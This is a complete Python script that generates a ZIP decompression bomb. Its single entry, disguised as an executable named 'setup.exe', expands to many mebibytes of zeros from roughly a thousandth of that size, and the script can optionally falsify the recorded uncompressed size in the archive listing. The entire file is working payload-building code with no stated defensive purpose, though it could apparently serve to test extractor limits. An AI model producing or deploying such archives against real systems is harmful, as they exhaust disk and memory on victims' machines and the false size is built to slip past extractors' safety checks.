#!/usr/bin/env python3
"""make_bomb.py OUT UNPACKED_MIB [RECORDED_BYTES]: a ZIP archive with one
entry "setup.exe" of UNPACKED_MIB mebibytes of zeros in about a thousandth
of that. Its listing records the true size, or RECORDED_BYTES when given (an
archive that lies about its size).

Built from one deflated mebibyte repeated: a full flush ends each copy on a
byte boundary with nothing referring back, so the copies join into one valid
stream, and the archive takes a second to make instead of compressing all.
"""
import struct
import sys
import zlib

out, mebibytes = sys.argv[1], int(sys.argv[2])
chunk = bytes(1 << 20)
compressor = zlib.compressobj(9, zlib.DEFLATED, -15)
piece = compressor.compress(chunk) + compressor.flush(zlib.Z_FULL_FLUSH)
data = piece * mebibytes + b"\x03\x00"  # an empty final block ends the stream
crc = 0
for _ in range(mebibytes):
    crc = zlib.crc32(chunk, crc)
size = mebibytes << 20
recorded = int(sys.argv[3]) if len(sys.argv) > 3 else size
name = b"setup.exe"
time, date = 0x6000, 0x5C22
local = struct.pack("<IHHHHHIIIHH", 0x04034B50, 20, 0, 8, time, date, crc, len(data), recorded, len(name), 0)
central = struct.pack("<IHHHHHHIIIHHHHHII", 0x02014B50, (3 << 8) | 20, 20, 0, 8, time, date, crc, len(data),
                      recorded, len(name), 0, 0, 0, 0, 0o100755 << 16, 0) + name
offset = len(local) + len(name) + len(data)
end = struct.pack("<IHHHHIIH", 0x06054B50, 0, 0, 1, 1, len(central), offset, 0)
with open(out, "wb") as f:
    f.write(local + name + data + central + end)
